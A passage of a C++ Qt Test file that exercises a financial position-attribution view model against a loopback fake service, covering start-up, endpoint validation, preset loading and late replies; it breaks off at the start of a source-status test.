/*
 * Builds one position laboratory after another, drives it through its public calls and compares
 * what the screen would read from it: request, report, scenario analysis, banners and source
 * badge. A single fake service on the loopback interface answers the HTTP traffic, and its log of
 * received requests shows what was sent. The usual path is to route the replies, make the
 * laboratory, await a command and then compare. A reply given a delay is held back while the test
 * acts in between, which is how the late-reply cases work. The exhibits serve both as input and as
 * expected figures, so the order of their list matters here.
 */
#include "Architecture/LiveConsoleQuantTransport.h"
#include "Platform/CsvDocument.h"
#include "Platform/HttpTransport.h"
#include "Platform/MarkdownText.h"
#include "PositionAttribution/HTTPPositionAttributionClient.h"
#include "PositionAttribution/PositionAttributionClientError.h"
#include "PositionAttribution/PositionEchoingReplies.h"
#include "PositionAttribution/PositionRecordRendering.h"
#include "PositionAttribution/PositionTestExhibits.h"
#include "PositionAttribution/PositionWorkspaceViewModel.h"
#include "SavedResearch/ResearchArtifactEnvelope.h"
#include "SavedResearch/SavedResearchStore.h"
#include "support/FakeResearchService.h"
#include "support/TestCoroutines.h"
#include "support/VaultWrites.h"

#include <QElapsedTimer>
#include <QFile>
#include <QJsonArray>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>

// The position laboratory's state against the loopback service: start-up, presets, offline
// replay, live evaluation and scenarios, the debounce, late replies, every edit, import, export,
// the session shelf and vault snapshots.
using namespace std::chrono_literals;
using Reply = FakeResearchService::Reply;

namespace {

using PositionTestExhibits::exhibits;
using PositionTestExhibits::root;

// The first exhibit of the list, which is also the one a laboratory opens on. Cases that never
// choose a preset therefore compare against this one, and they name its legs, leg_1_call_185 and
// leg_2_call_200, by id.
const PresetExhibit& observedSpread()
{
    return exhibits()[0];
}
// The third exhibit, whose entry checkpoint lacks spot and volatility, so its report carries no
// attribution. The "lacking" case of the preset-list test removes index 2 from the served list and
// must stay in step with the index here.
const PresetExhibit& coveredCallMissingHistory()
{
    return exhibits()[2];
}
// The fourth exhibit, with volatilities kept per leg instead of one for the position. It is the
// usual "other position" of the cases, since its symbol, legs and checkpoint count all differ from
// those of the opening exhibit.
const PresetExhibit& straddleWithLegVolatilities()
{
    return exhibits()[3];
}

// A 200 answer with a JSON body. The delay is set on the finished reply and holds the answer back
// at the service, so a test can act while the request is still open; zero answers at once.
Reply jsonReply(const QByteArray& body, std::chrono::milliseconds delay = 0ms)
{
    Reply reply = Reply::text(200, body, "application/json");
    reply.delay = delay;
    return reply;
}

// Encodes a record with AttributionDateCodec, which the tests also use to decode the requests they
// receive, so the timestamps in a served record have the form the records have elsewhere in these
// cases.
template <typename T> Reply recordReply(const T& record, std::chrono::milliseconds delay = 0ms)
{
    return jsonReply(AttributionDateCodec::encodeCompact(record), delay);
}

// A copy of the opening exhibit's report that differs in its kernel version alone. The figures
// stay valid, and a test can tell from that one string which of several replies ended up on
// screen. The shared exhibit is not changed, because the copy is made before the assignment.
PositionEvolutionReport reportMarked(const QString& kernel)
{
    PositionEvolutionReport report = observedSpread().report;
    report.kernelVersion = kernel;
    return report;
}

// Sets the endpoint variable for as long as the object lives. make() lets it end as the laboratory
// is returned, so the laboratory has to take its endpoint from the environment while it is being
// constructed; a later read would find the variable gone. The destructor unsets the variable and
// does not put back a value that was there before.
struct Environment
{
    explicit Environment(const QString& base)
    {
        // A value inherited from the shell that runs the tests must not take part in choosing the
        // endpoint, so this second variable is removed in every case.
        qunsetenv("YARVO_ATTRIBUTION_API_BASE_URL");
        // Null and empty are different here: a null string means that the variable is absent,
        // while any other string, blanks and line feeds included, is exported unchanged.
        if (base.isNull())
            qunsetenv("YARVO_CONSOLE_API_BASE_URL");
        else
            qputenv("YARVO_CONSOLE_API_BASE_URL", base.toUtf8());
    }
    ~Environment() { qunsetenv("YARVO_CONSOLE_API_BASE_URL"); }
};

// Reads an expected export from the golden folder beside the tests. A file that is missing or
// cannot be opened gives empty bytes, so the comparison with a non-empty export fails and no
// separate check is needed at the call.
QByteArray goldenFile(const QString& name)
{
    QFile file(QFINDTESTDATA(QStringLiteral("golden/") + name));
    if (!file.open(QIODevice::ReadOnly))
        return {};
    return file.readAll();
}

// A vault snapshot of this laboratory holding the pair.
ResearchArtifactEnvelope snapshotOf(const PositionEvolutionRequest& request,
                                    const PositionEvolutionReport& report)
{
    // Both halves travel as encoded text, the request before the report. snapshotFailures depends
    // on that order when it passes "{}" in the place of the request. The title and subtitle are
    // dummies, as no case compares them.
    return ResearchArtifactEnvelope::make(
        PositionWorkspaceViewModel::laboratoryId, ConsoleDestination::positionAttribution,
        QStringLiteral("t"), QStringLiteral("s"),
        QString::fromUtf8(AttributionDateCodec::encodePretty(request)),
        QString::fromUtf8(AttributionDateCodec::encodePretty(report)), {});
}

// Keeps the order of the legs, so comparing with a list checks the order as well as the ids. Two
// legs with the same id appear twice.
QStringList legIds(const PositionEvolutionRequest& request)
{
    QStringList ids;
    for (const PositionLeg& leg : request.position.legs)
        ids.append(leg.id());
    return ids;
}

} // namespace

// One object serves the whole run: Qt Test calls initTestCase() once, then init() before each test
// function and before each row of its data table. The transport and the service are shared between
// the cases, while the laboratories are local to a case and so are destroyed before either of
// them. A slot whose name ends in _data fills the table for the slot of the same name.
class tst_PositionWorkspaceViewModel : public QObject
{
    Q_OBJECT

    HttpTransport m_transport;
    // Shared by all cases, so routes and logged requests would carry over from one to the next if
    // init() did not clear them.
    FakeResearchService m_service;
    // Nothing is ever written into this folder. Passed as the bundle path, it gives a laboratory
    // that finds no preset resource and so falls back on its built-in manual request.
    QTemporaryDir m_emptyBundle;

    // A laboratory whose environment points at the loopback service (or at `base`).
    std::unique_ptr<PositionWorkspaceViewModel> make(const QString& base = QString(),
                                                     const QString& bundle = QStringLiteral(":/"))
    {
        // The environment has to outlive the construction: the return expression is evaluated
        // first, and the local object is destroyed after it. With a null base the loopback service
        // is used; any other text is passed on as it is. The null second argument means that no
        // ready client is handed in.
        Environment environment(base.isNull() ? m_service.baseUrl() : base);
        return std::make_unique<PositionWorkspaceViewModel>(
            HTTPPositionAttributionClient::factory(m_transport), nullptr, bundle);
    }
    // No service: the policy refuses the environment's host.
    std::unique_ptr<PositionWorkspaceViewModel> makeOffline()
    {
        // The preset resource stays available, so this laboratory can still replay and export an
        // unedited exhibit. A changed request is what it cannot compute.
        return make(QStringLiteral("https://research.example.org"));
    }

    // Routes both requests of a full evaluation: the attribution first, then the scenario analysis
    // that follows it. The delay applies to the attribution alone. Leaving out the second route
    // would turn a successful evaluation into one whose scenario step fails.
    void routeEvaluation(const PositionEvolutionReport& report,
                         std::chrono::milliseconds delay = 0ms)
    {
        m_service.routeHandler("POST", root + QStringLiteral("attribute"),
                               PositionEchoingReplies::attributing(report, delay));
        m_service.routeHandler("POST", root + QStringLiteral("scenarios"),
                               PositionEchoingReplies::analysing(*observedSpread().scenarioReport));
    }

private slots:
    // These are preconditions of the whole run. When a check in initTestCase() fails, Qt Test runs
    // none of the cases, which keeps a broken fixture from showing up as dozens of unrelated
    // failures.
    void initTestCase()
    {
        QVERIFY(m_service.start());
        QVERIFY(m_emptyBundle.isValid());
        // The helpers above index the list up to 3, so fewer than four exhibits would read past
        // its end. It is checked before the next line uses index 2.
        QCOMPARE(exhibits().size(), 4);
        // The cases about a record without a breakdown and about an incomplete entry checkpoint
        // depend on this status. If the exhibits are generated again and the third one becomes
        // computable, the run stops here.
        QCOMPARE(coveredCallMissingHistory().report.attributionStatus,
                 AttributionStatus::unavailableMissingHistoricalInputs);
    }

    // Runs before each data row too, so request counts start from zero in every row and a route
    // left by an earlier row cannot answer by accident.
    void init()
    {
        m_service.clearRoutes();
        m_service.clearRequests();
    }

    // --- Start-up --------------------------------------------------------------------------

    void startsOnTheFirstExhibitWithoutAskingTheService()
    {
        // A null string leaves both endpoint variables unset, which is the state of an ordinary
        // installation.
        Environment environment{QString()};
        PositionWorkspaceViewModel lab(HTTPPositionAttributionClient::factory(m_transport));
        QCOMPARE(lab.presets(), exhibits());
        QCOMPARE(lab.selectedPresetId(), std::optional(observedSpread().presetId));
        QCOMPARE(lab.request(), observedSpread().request);
        QCOMPARE(lab.report(), std::optional(observedSpread().report));
        QCOMPARE(lab.scenarioReport(), observedSpread().scenarioReport);
        // Without a variable the endpoint is the production origin, and the mode is already live
        // although no answer has been received. Live therefore describes the configured endpoint
        // and not a service that has been reached.
        QCOMPARE(lab.connectionMode(), AttributionConnectionMode::liveBackend(
                                           LiveConsoleQuantTransport::productionOrigin()));
        QCOMPARE(lab.endpointURLString(), LiveConsoleQuantTransport::productionOrigin().toString());
        QVERIFY(!lab.isLoading());
        QVERIFY(!lab.errorMessage());
        QCOMPARE(m_service.requests().size(), 0);
    }

    // The three rows are the three outcomes of reading the variable. A host that the policy
    // refuses leaves no client at all; text that is no URL is passed over for the production
    // origin; a loopback address surrounded by blanks is accepted, and its host appears trimmed in
    // the label.
    void startUpEnvironments_data()
    {
        QTest::addColumn<QString>("value");
        QTest::addColumn<QString>("label");
        QTest::addColumn<bool>("hasClient");
        const QString production = LiveConsoleQuantTransport::productionHost();
        QTest::newRow("refused host stays offline")
            << "https://research.example.org"
            << "Offline Bundled Replay \u00b7 Synthetic Exhibits" << false;
        QTest::newRow("unparsable text uses the production origin")
            << "http://exa mple.com"
            << "Live Backend \u00b7 " + production << true;
        QTest::newRow("loopback with blanks") << "  http://127.0.0.1:8000\n"
                                              << "Live Backend \u00b7 127.0.0.1" << true;
    }

    // The text in the endpoint field and the address in use are separate things. In the second row
    // the field still shows the unparsable text while the label names the production host, and in
    // the third the field keeps its blanks and line feed.
    void startUpEnvironments()
    {
        QFETCH(QString, value);
        QFETCH(QString, label);
        QFETCH(bool, hasClient);
        const auto lab = make(value);
        QCOMPARE(lab->endpointURLString(), value); // shown exactly as found
        QCOMPARE(lab->connectionMode().statusLabel(), label);
        QCOMPARE(lab->hasLiveClient(), hasClient);
        // The reason is part of the offline mode, so it is compared just in the row that ends
        // without a client.
        if (!hasClient)
            QCOMPARE(lab->connectionMode().reason,
                     QStringLiteral("Backend endpoint not configured"));
    }

    // Start-up pays nothing for the 1 MB resource: it is read when the laboratory's state is
    // first wanted. A resource that appears after construction is the one shown.
    void theResourceIsReadWhenFirstWanted()
    {
        // The folder is empty when the laboratory is made and receives the resource afterwards. A
        // constructor that read the presets at once would find nothing, and the comparisons below
        // would then see the built-in manual request.
        QTemporaryDir folder;
        const auto lab = make(QString(), folder.path());
        QFile bundled(QStringLiteral(":/PositionAttributionPresets.json"));
        QVERIFY(bundled.copy(folder.filePath(QStringLiteral("PositionAttributionPresets.json"))));
        // This getter is the first call that needs the opening state, so it is the one that
        // triggers the read. The getters after it must see the same opening exhibit, report and
        // reported request.
        QCOMPARE(lab->request(), observedSpread().request);
        QCOMPARE(lab->presets(), exhibits());
        QCOMPARE(lab->selectedPresetId(), std::optional(observedSpread().presetId));
        QCOMPARE(lab->report(), std::optional(observedSpread().report));
        QCOMPARE(lab->reportRequest(), std::optional(observedSpread().request));
    }

    // Whatever the first call is, it sees the laboratory as an eager start would have left it:
    // a preset chosen before anything was read is applied over the first exhibit.
    void theFirstCallSeesTheOpeningState()
    {
        const auto lab = makeOffline();
        // The choice has to trigger the read before it looks for the id. Were the id looked up
        // first, it would name nothing; were the read left until later, the first exhibit would be
        // put over the choice.
        lab->selectPreset(straddleWithLegVolatilities().presetId);
        QCOMPARE(lab->request(), straddleWithLegVolatilities().request);
        QCOMPARE(lab->presets(), exhibits());
    }

    // A missing resource is no error: the laboratory opens with the built-in request, without
    // presets, report or message.
    void withoutTheResourceTheManualRequestStays()
    {
        const auto lab = make(QString(), m_emptyBundle.path());
        QVERIFY(lab->presets().isEmpty());
        QVERIFY(!lab->report());
        QVERIFY(!lab->errorMessage());
        const PositionEvolutionRequest& request = lab->request();
        // Comparing with builtInManualRequest() shows that this request is in use but would not
        // notice a change of its figures, so the lines that follow pin the figures themselves.
        QCOMPARE(request, PositionWorkspaceViewModel::builtInManualRequest());
        QCOMPARE(request.crrSteps, 200);
        QCOMPARE(request.position.underlyingSymbol, QStringLiteral("NVDA"));
        QCOMPARE(request.position.origin, QStringLiteral("hypothetical_manual"));
        const OptionPositionLeg& leg = *request.position.legs.first().option();
        QCOMPARE(leg.label, std::optional<QString>(QStringLiteral("Long 1x $100 Call")));
        // The request counts from a fixed date instead of today, so the expiry and the checkpoint
        // times can be compared as literal text.
        QCOMPARE(AttributionDateCodec::format(leg.expirationTimestamp),
                 QStringLiteral("2026-12-17T14:30:00.000Z"));
        QCOMPARE(request.checkpoints.size(), 2);
        QCOMPARE(AttributionDateCodec::format(request.checkpoints[1].timestamp),
                 QStringLiteral("2026-11-07T14:30:00.000Z"));
        QCOMPARE(request.checkpoints[1].underlyingPrice->value, 105.0);
        QCOMPARE(request.checkpoints[1].volatility->value, 0.30);
        QCOMPARE(request.checkpoints[0].dividendYield->source, QStringLiteral("Manual input"));

        // The screen's load then finds the exhibits of the service and applies the first.
        m_service.route("GET", root + QStringLiteral("presets"),
                        recordReply(PositionPresetsBundle{QStringLiteral("1.0"), exhibits()}));
        // The manual request is untouched and has no report, so there is nothing of the user's to
        // lose and the first exhibit of the list replaces it.
        // reloadingPresetsKeepsAnEditedPosition shows the opposite case.
        await(lab->loadPresets());
        QCOMPARE(lab->request(), observedSpread().request);
    }

    // --- Presets and endpoint ----------------------------------------------------------------

    void selectingAPreset()
    {
        // Each setting is moved away from its resting value first. Without that, a preset that
        // forgot to reset the shock, the step, the leg or the error would pass unnoticed.
        const auto lab = makeOffline();
        lab->setSpotShockPct(5);
        lab->setSelectedStepIndex(2);
        lab->setSelectedLegId(QStringLiteral("leg_1_call_185"));
        lab->setErrorMessage(QStringLiteral("old"));
        const PresetExhibit& straddle = straddleWithLegVolatilities();
        lab->selectPreset(straddle.presetId);
        QCOMPARE(lab->request(), straddle.request);
        QCOMPARE(lab->report(), std::optional(straddle.report));
        QCOMPARE(lab->spotShockPct(), 0.0);
        QCOMPARE(lab->selectedStepIndex(), 0);
        QVERIFY(!lab->selectedLegId());
        QVERIFY(!lab->errorMessage());
        QCOMPARE(lab->statusBanner(),
                 std::optional(QStringLiteral("Loaded preset: ") + straddle.title));

        // Clears the notice so that the unknown id below can be judged: a notice afterwards could
        // come from that call alone.
        lab->setStatusBanner(std::nullopt);
        // An id that no preset has changes nothing and reports nothing, so the request of the
        // straddle stays on screen.
        lab->selectPreset(QStringLiteral("no_such_preset"));
        QCOMPARE(lab->request(), straddle.request);
        QVERIFY(!lab->statusBanner());
    }

    // Offline, the tooltip gives the reason in parentheses, a failure's sentence included,
    // without a full stop before the closing one.
    void offlineReasonReadsWithinItsParentheses_data()
    {
        // The first reason is a bare phrase, the second a whole sentence that ends in a full stop.
        // In the expected text of the second the closing parenthesis follows "try again" directly,
        // while the semicolon inside the sentence is kept.
        QTest::addColumn<QString>("reason");
        QTest::addColumn<QString>("service");
        QTest::newRow("a phrase") << QStringLiteral("Backend endpoint not configured")
                                  << QStringLiteral(
                                         "Service: offline (Backend endpoint not configured)");
        QTest::newRow("a failure's sentence")
            << QStringLiteral("The console has as many files and connections open as this system "
                              "allows, so it could not open a connection for the request; close "
                              "some and try again.")
            << QStringLiteral("Service: offline (The console has as many files and connections "
                              "open as this system allows, so it could not open a connection for "
                              "the request; close some and try again)");
    }

    void offlineReasonReadsWithinItsParentheses()
    {
        QFETCH(QString, reason);
        QFETCH(QString, service);
        // The status is derived from its three inputs alone, so it is asked for directly, without
        // a laboratory or a service. The last argument is the service's failure, of which there is
        // none here.
        const PositionSourceStatus status = PositionFigures::status(
            PositionFiguresSource::bundledPreset,
            AttributionConnectionMode::offlineBundledReplay(reason), std::nullopt);
        // The line feed in front belongs to the check: the sentence about the service has to be
        // the last line of the tooltip and to start on a line of its own.
        QVERIFY2(status.detail.endsWith(u'\n' + service), qPrintable(status.detail));
    }

    // Separates two things that are easily confused: the mode goes offline after the failure, yet
    // the client is kept and can be used by the next command.
    void aFailedPresetFetchGoesOfflineAndReadsTheResource()
    {
        const auto lab = make();
        m_service.route("GET", root + QStringLiteral("presets"),
                        Reply::json(503, QJsonObject{{QStringLiteral("error"),
                                                      QStringLiteral("maintenance")}}));
        QSignalSpy loading(lab.get(), &PositionWorkspaceViewModel::isLoadingChanged);
        await(lab->loadPresets());
        // One change as the load begins and one as it ends. A third would mean that reading the
        // resource after the failure was shown as a load of its own.
        QCOMPARE(loading.count(), 2);
        QVERIFY(!lab->connectionMode().isLive());
        // The reason joins the HTTP status with the "error" text of the JSON body. The same words
        // return in the error banner, behind a phrase that says what was being loaded.
        QCOMPARE(lab->connectionMode().reason,
                 QStringLiteral("Server returned HTTP 503: maintenance"));
        // The failure is said though the resource was read; the badge says its presets are shown.
        QCOMPARE(lab->errorMessage(),
                 std::optional(QStringLiteral("Could not load the service's presets: Server "
                                              "returned HTTP 503: maintenance")));
        QCOMPARE(lab->sourceStatus().label, QStringLiteral("Bundled Preset \u00b7 Service Error"));
        QCOMPARE(lab->presets(), exhibits());

        // Offline with a client: an edited request still goes to the service, and a reply
        // brings the live mode back.
        routeEvaluation(reportMarked(QStringLiteral("edited")));
        // Adding a leg evaluates the new position by itself, so awaiting the edit covers the
        // attribution and its scenarios. The single attribute request shows that the offline mode
        // did not keep the edit from the service.
        await(lab->addEquityLeg(QStringLiteral("long"), 100));
        QCOMPARE(m_service.requestCount(root + QStringLiteral("attribute")), 1);
        QCOMPARE(lab->report()->kernelVersion, QStringLiteral("edited"));
        QVERIFY(lab->connectionMode().isLive());
    }

    // The two refusals come first and must leave the laboratory without a client; the accepted
    // address then has to work from that state, with the old error gone.
    void changingTheEndpoint()
    {
        const auto lab = makeOffline();
        // Text that does not parse is refused with a message that includes a usable example. At
        // start-up the same text falls back to the production origin, as there is nobody to ask at
        // that moment.
        await(lab->updateEndpoint(QStringLiteral("http://exa mple.com")));
        QVERIFY(
            lab->errorMessage()->startsWith(QStringLiteral("Enter a valid research backend URL")));
        QVERIFY(lab->errorMessage()->contains(QStringLiteral("http://127.0.0.1:8000")));
        // This text is a proper URL, but the policy does not allow its host. The message therefore
        // has another beginning and does not ask for a valid URL.
        await(lab->updateEndpoint(QStringLiteral("https://research.example.org")));
        QVERIFY(lab->errorMessage()->startsWith(
            QStringLiteral("Endpoint blocked by Yarvo security policy: ")));
        QVERIFY(!lab->hasLiveClient());

        // Accepted: trimmed, live at once, and the service's presets are loaded.
        PositionPresetsBundle bundle{QStringLiteral("1.0"), {straddleWithLegVolatilities()}};
        // The route has to exist before the endpoint is changed, because accepting an address
        // loads the preset list in the same call.
        m_service.route("GET", root + QStringLiteral("presets"), recordReply(bundle));
        await(
            lab->updateEndpoint(QStringLiteral("  ") + m_service.baseUrl() + QStringLiteral("\n")));
        QCOMPARE(lab->endpointURLString(), m_service.baseUrl());
        QVERIFY(lab->connectionMode().isLive());
        QVERIFY(!lab->errorMessage());
        // The served list holds the straddle alone and replaces the menu completely. It is not
        // merged with the bundled list.
        QCOMPARE(lab->presets(), bundle.presets);
        // The new list lacks the exhibit on screen: it stays, though the list is another.
        QCOMPARE(lab->request(), observedSpread().request);
    }

    // An edited position belongs to the user, so a new list fills the menu and leaves the screen
    // alone. The report is compared too, since replacing just the figures would pair them with the
    // wrong request.
    void reloadingPresetsKeepsAnEditedPosition()
    {
        const auto lab = make();
        routeEvaluation(reportMarked(QStringLiteral("edited")));
        await(lab->addEquityLeg(QStringLiteral("short"), 50));
        const PositionEvolutionRequest edited = lab->request();
        m_service.route("GET", root + QStringLiteral("presets"),
                        recordReply(PositionPresetsBundle{QStringLiteral("1.0"), exhibits()}));
        await(lab->loadPresets());
        QCOMPARE(lab->request(), edited);
        QCOMPARE(lab->report()->kernelVersion, QStringLiteral("edited"));
    }

    // The late-reply table of the preset list that Connect asks for. A new list replaces only the
    // exhibit the user chose, still as it came, and by the list's exhibit of the same id; the
    // untouched manual request without a report takes the list's first. An edited, restored or
    // missing exhibit stays, and so does whatever the user did while the list was on its way; an
    // exhibit picked meanwhile is the exhibit chosen, as if picked a moment later. The list's
    // answer is never lost: it fills the menu, and a failure is said in the error banner while
    // the badge says that the bundled presets are shown.
    void aNewPresetListReplacesOnlyAnUneditedExhibit_data()
    {
        // The state before Connect and the action during the request are separate columns, so rows
        // can combine them. An empty "before" leaves the laboratory on its opening exhibit, and an
        // empty "meanwhile" means that the user does nothing.
        QTest::addColumn<QString>("before");
        QTest::addColumn<QString>("meanwhile"); // what the user does as the list is asked for
        QTest::addColumn<bool>("listFails");
        // A preset id (the list's exhibit of that id is shown), "before" (the screen as it was
        // before Connect) or "meanwhile" (as the user's action left it).
        QTest::addColumn<QString>("shownAfter");
        // The figures' source is carried as an int and compared as one; the cast is repeated at
        // the comparison.
        QTest::addColumn<int>("source");
        QTest::addColumn<QString>("badge");
        using S = PositionFiguresSource;
        const QString straddle = straddleWithLegVolatilities().presetId;
        const QString live = QStringLiteral("Service Preset \u00b7 127.0.0.1");
        const QString bundled = QStringLiteral("Bundled Preset \u00b7 127.0.0.1");
        // When the list fails, the second half of the badge says so whichever bundled exhibit is
        // shown and whatever the user did meanwhile.
        const QString failed = QStringLiteral("Bundled Preset \u00b7 Service Error");
        QTest::newRow("the chosen exhibit, unedited")
            << "chosen"
            << "" << false << straddle << int(S::servicePreset) << live;
        // A moved shock counts as an action of the user, so the served exhibit of the same id does
        // not replace the bundled one. Replacing it would put the slider back to rest under the
        // user's hand.
        QTest::newRow("the chosen exhibit, a shock moved meanwhile")
            << "chosen"
            << "shock" << false << "meanwhile" << int(S::bundledPreset) << bundled;
        // The recompute has not finished when the list arrives. The figures are then still the
        // bundled ones, and the badge must say that until the reply lands.
        QTest::newRow("the chosen exhibit, recomputed meanwhile")
            << "chosen"
            << "recompute" << false << "meanwhile" << int(S::bundledPreset) << bundled;
        QTest::newRow("an edited exhibit")
            << "edited"
            << "" << false << "before" << int(S::bundledPreset) << bundled;
        QTest::newRow("a restored snapshot of an exhibit")
            << "restored"
            << "" << false << "before" << int(S::restoredSnapshot)
            << "Restored Snapshot \u00b7 127.0.0.1";
        // The straddle stays in the served list here; the covered call is the one chosen and
        // removed. Its figures have no counterpart in the list and so remain bundled ones.
        QTest::newRow("an exhibit the new list lacks")
            << "lacking"
            << "" << false << "before" << int(S::bundledPreset) << bundled;
        QTest::newRow("the manual request, nothing computed")
            << "manual"
            << "" << false << observedSpread().presetId << int(S::servicePreset) << live;
        // The pick is made from the bundled list, yet the figures end as the service's: the new
        // list has an exhibit of the same id, which takes the place of the one picked.
        QTest::newRow("a preset picked while the list comes")
            << ""
            << "preset" << false << straddle << int(S::servicePreset) << live;
        QTest::newRow("a preset picked while the list comes, and the list fails")
            << ""
            << "preset" << true << straddle << int(S::bundledPreset) << failed;
        QTest::newRow("a snapshot restored while the list comes")
            << ""
            << "restore" << false << "meanwhile" << int(S::restoredSnapshot)
            << "Restored Snapshot \u00b7 127.0.0.1";
        QTest::newRow("the chosen exhibit, a shock moved meanwhile, and the list fails")
            << "chosen"
            << "shock" << true << "meanwhile" << int(S::bundledPreset) << failed;
        QTest::newRow("the chosen exhibit, unedited, and the list fails")
            << "chosen"
            << "" << true << straddle << int(S::bundledPreset) << failed;
    }

    // Runs in four steps: bring the screen into the state "before", note what it shows, change the
    // endpoint with the user's action triggered from inside the service, then compare with the
    // state that the row names. The expected state is noted during the run and not written into
    // the table, as it is a whole request and report.
    void aNewPresetListReplacesOnlyAnUneditedExhibit()
    {
        QFETCH(QString, before);
        QFETCH(QString, meanwhile);
        QFETCH(bool, listFails);
        QFETCH(QString, shownAfter);
        QFETCH(int, source);
        QFETCH(QString, badge);
        // The manual request is on screen when the resource is missing, so this one state is
        // reached through the empty bundle and needs no further step below.
        const auto lab =
            before == QLatin1String("manual") ? make(QString(), m_emptyBundle.path()) : make();
        // The service's exhibits differ from the bundled ones in their titles and figures.
        QList<PresetExhibit> served = exhibits();
        // The requests are left alike, since the exhibits are matched by id. The changed titles
        // and kernel versions are what lets the comparisons tell a served exhibit from the bundled
        // one it replaces.
        for (PresetExhibit& exhibit : served) {
            exhibit.title += QStringLiteral(" (service)");
            exhibit.report.kernelVersion = QStringLiteral("service");
        }
        const PresetExhibit& straddle = straddleWithLegVolatilities();
        if (before == QLatin1String("chosen")) {
            lab->selectPreset(straddle.presetId);
        } else if (before == QLatin1String("edited")) {
            // The engine change edits the request while the failing attribution keeps the bundled
            // report on screen. That gives an edited position whose figures still count as
            // bundled, which is the source this row expects.
            m_service.route("POST", root + QStringLiteral("attribute"),
                            Reply::json(500, QJsonObject()));
            await(lab->setPricingEngine(AttributionPricingEngine::crrAmericanV1));
        } else if (before == QLatin1String("restored")) {
            QVERIFY(lab->restoreFromConsoleArtifact(snapshotOf(straddle.request, straddle.report)));
        } else if (before == QLatin1String("lacking")) {
            lab->selectPreset(coveredCallMissingHistory().presetId);
            // Index 2 is the covered call chosen on the line above. The other exhibits stay, so
            // the list is a valid one that merely lacks the exhibit on screen.
            served.removeAt(2);
        }
        // Copies, not references: the laboratory goes on changing, and these are compared with it
        // at the end.
        const PositionEvolutionRequest requestBefore = lab->request();
        const std::optional<PositionEvolutionReport> reportBefore = lab->report();
        m_service.route("GET", root + QStringLiteral("presets"),
                        listFails
                            ? Reply::json(500, QJsonObject{{QStringLiteral("error"),
                                                            QStringLiteral("presets unavailable")}})
                            : recordReply(PositionPresetsBundle{QStringLiteral("1.0"), served}));
        // The 400 ms keep the attribution open well past the answer to the list, which has no
        // delay. In the "recompute" row the list is thus handled while the recompute is still
        // running.
        routeEvaluation(reportMarked(QStringLiteral("recomputed")), 400ms);

        // The user acts as the service receives the list's request, before any answer is read.
        PositionEvolutionRequest requestMeanwhile = requestBefore;
        std::optional<PositionEvolutionReport> reportMeanwhile = reportBefore;
        // Holds the recompute started inside the handler, so that it can be awaited after the
        // comparisons. It also tells the later checks that a load may still be in progress.
        std::optional<QCoro::Task<>> recomputing;
        const auto acting = connect(&m_service, &FakeResearchService::requestReceived, this,
                                    [&](const QString& path) {
                                        // The recompute started below sends requests of its own,
                                        // and these arrive here too. Without the filter they would
                                        // repeat the action and overwrite the noted state.
                                        if (path != root + QStringLiteral("presets"))
                                            return;
                                        if (meanwhile == QLatin1String("shock"))
                                            lab->setSpotShockPct(5);
                                        else if (meanwhile == QLatin1String("recompute"))
                                            recomputing = lab->evaluatePosition();
                                        else if (meanwhile == QLatin1String("preset"))
                                            lab->selectPreset(straddle.presetId);
                                        else if (meanwhile == QLatin1String("restore"))
                                            QVERIFY(lab->restoreFromConsoleArtifact(
                                                snapshotOf(straddle.request, straddle.report)));
                                        // Noted right after the action, before the list's answer
                                        // is handled. This is the screen that a "meanwhile" row
                                        // must find unchanged.
                                        requestMeanwhile = lab->request();
                                        reportMeanwhile = lab->report();
                                    });
        // The handler refers to local variables, while the service outlives this row. A failing
        // check returns early from the function, so the connection is cut by a guard, which is
        // declared after those variables and therefore runs before they are destroyed.
        const auto disconnect = qScopeGuard([acting] { QObject::disconnect(acting); });
        await(lab->updateEndpoint(m_service.baseUrl()));
        QCOMPARE(m_service.requestCount(root + QStringLiteral("presets")), 1);

        // The menu takes the served list even in the rows where the exhibit on screen stays. After
        // a failure the menu has the bundled one.
        QCOMPARE(lab->presets(), listFails ? exhibits() : served);
        if (shownAfter == QLatin1String("before") || shownAfter == QLatin1String("meanwhile")) {
            const bool asBefore = shownAfter == QLatin1String("before");
            QCOMPARE(lab->request(), asBefore ? requestBefore : requestMeanwhile);
            QCOMPARE(lab->report(), asBefore ? reportBefore : reportMeanwhile);
        } else {
            // The row names an id, and the exhibit is looked up in the list that should be in use.
            // With the list served, the bundled exhibit would differ in its report, so the right
            // id with the wrong figures does not pass.
            const QList<PresetExhibit>& list = listFails ? exhibits() : served;
            const auto shown = std::find_if(list.begin(), list.end(), [&](const auto& exhibit) {
                return exhibit.presetId == shownAfter;
            });
            QVERIFY(shown != list.end());
            QCOMPARE(lab->selectedPresetId(), std::optional(shownAfter));
            QCOMPARE(lab->request(), shown->request);
            QCOMPARE(lab->report(), std::optional(shown->report));
            // With a list served, the title ends in " (service)". A notice left from the pick
            // before the list arrived would still have the bundled title and fail here.
            if (before == QLatin1String("chosen") || meanwhile == QLatin1String("preset"))
                // The notice names the exhibit shown.
                QCOMPARE(lab->statusBanner(),
                         std::optional(QStringLiteral("Loaded preset: ") + shown->title));
        }
        QCOMPARE(int(lab->figuresSource()), source);
        QCOMPARE(lab->sourceStatus().label, badge);
        // The shock is kept where the user moved it meanwhile. In the other rows it was never
        // moved or went back to rest with the preset or the restore.
        QCOMPARE(lab->spotShockPct(), meanwhile == QLatin1String("shock") ? 5.0 : 0.0);
        // Connect itself has ended by now, so a load still in progress is accepted in the row that
        // started a recompute and nowhere else.
        QVERIFY(!lab->isLoading() || recomputing);
        if (listFails) {
            QCOMPARE(lab->connectionMode().isLive(), false);
            const QString error = lab->errorMessage().value_or(QStringLiteral("(no error)"));
            QVERIFY2(error == QStringLiteral("Could not load the service's presets: Server "
                                             "returned HTTP 500: presets unavailable"),
                     qPrintable(error));
        } else {
            QVERIFY(lab->connectionMode().isLive());
            QCOMPARE(lab->errorMessage(), std::nullopt);
        }
        // The new list must not have cancelled the recompute or made its reply count as late: the
        // request it was sent for is still the one on screen.
        if (recomputing) { // the recompute the user asked for lands
            await(std::move(*recomputing));
            QCOMPARE(lab->report()->kernelVersion, QStringLiteral("recomputed"));
        }
    }

    // --- Where the figures come from ---------------------------------------------------------

    // The badge follows the figures on screen and the service's last answer, not only the
    // endpoint: a bundled exhibit under a live endpoint, a 404, then a live answer.
    void theSourceStatusFollowsTheFiguresAndTheService()
    {
        using Tone = PositionSourceStatus::Tone;
        // A laboratory on a live endpoint starts with bundled figures. The badge therefore has two
        // halves: the kind of figures first, then the host or the state of the service.
        const auto lab = make();
